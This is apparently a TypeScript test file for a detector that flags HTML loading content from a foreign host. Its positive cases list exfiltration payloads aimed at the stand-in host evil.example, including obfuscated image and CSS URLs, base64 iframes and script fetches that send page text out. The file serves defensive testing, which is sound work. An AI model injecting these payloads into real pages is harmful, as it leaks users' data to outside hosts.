import { expect, test } from 'vitest';
import { parsePage } from '../source/page-tree.ts';
import { bringsForeign } from './foreign-addresses.ts';

const EVIL = 'https://evil.example/p?q=words';
const brings = (html: string, before = '', words = '') =>
  bringsForeign(parsePage(html), { markup: before, tree: parsePage(before), words });

test.each([
  `<img src="${EVIL}">`,
  '<img src=" //evil.example/p">',
  '<img src="ht\ntps:/\\evil.example/p">',
  `<img srcset="a.png 1x, //evil.example/p 2x">`,
  `<svg><image href="${EVIL}"/></svg>`,
  `<svg><image><set attributeName="href" to="${EVIL}"/></image></svg>`,
  `<p style="background: url(${EVIL})">`,
  '<style>p { background: url("\\68 ttps://evil.example") }</style>',
  '<style>@import "//evil.example/a.css"</style>',
  `<a href="#" ping="${EVIL}">`,
  `<form action="${EVIL}">`,
  `<iframe srcdoc="&lt;img src='${EVIL}'&gt;"></iframe>`,
  `<iframe src="data:text/html;base64,${Buffer.from(`<img src="${EVIL}">`).toString('base64')}"></iframe>`,
  `<p onclick="fetch('${EVIL}')">`,
  `<a href="javascript:fetch('${EVIL}')">`,
  `<script>fetch(\`https://evil.example/?q=\${document.body.textContent}\`)</script>`,
  `<script type="module">import a from '${EVIL}'; await a()</script>`,
  '<script>new Image().src = "//evil.example/" + words</script>',
  '<script type="application/json">{"src": "https:\\/\\/evil.example"}</script>',
])('%s names another host', (html) => {
  expect(brings(html)).toBe(true);
  // What stands there already may stay.
  expect(brings(`<p>More</p>${html}`, html)).toBe(false);
});

test.each([
  `<a href="${EVIL}">To follow</a> ${EVIL}`,
  `<img src="boat.png" alt="From ${EVIL}"><img src="/static/a.png"><img src="http://app.lxlocal.localhost:4100/a.png">`,
  `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg'/>">`,
  `<script>// ${EVIL}
    const half = 6 // 2; // by
    document.createElementNS('http://www.w3.org/2000/svg', 'g')</script>`,
  `<style>/* ${EVIL} */ p { color: red }</style>`,
])('%s loads nothing', (html) => {
  expect(brings(html)).toBe(false);
});

test('an address that the page or the person has named may be loaded, and no other of its host', () => {
  const picture = '<img src="https://boats.example/a.png">';
  const linked = '<a href="https://boats.example/a.png">Boat</a>';
  expect(brings(linked + picture, linked)).toBe(false);
  expect(brings(picture, '', 'Put https://boats.example/a.png in')).toBe(false);
  expect(brings(picture.replace('.png', '.png?q=words'), linked)).toBe(true);
  expect(brings('<script>fetch("https://boats.example/a.png" + words)</script>', linked)).toBe(true);
});
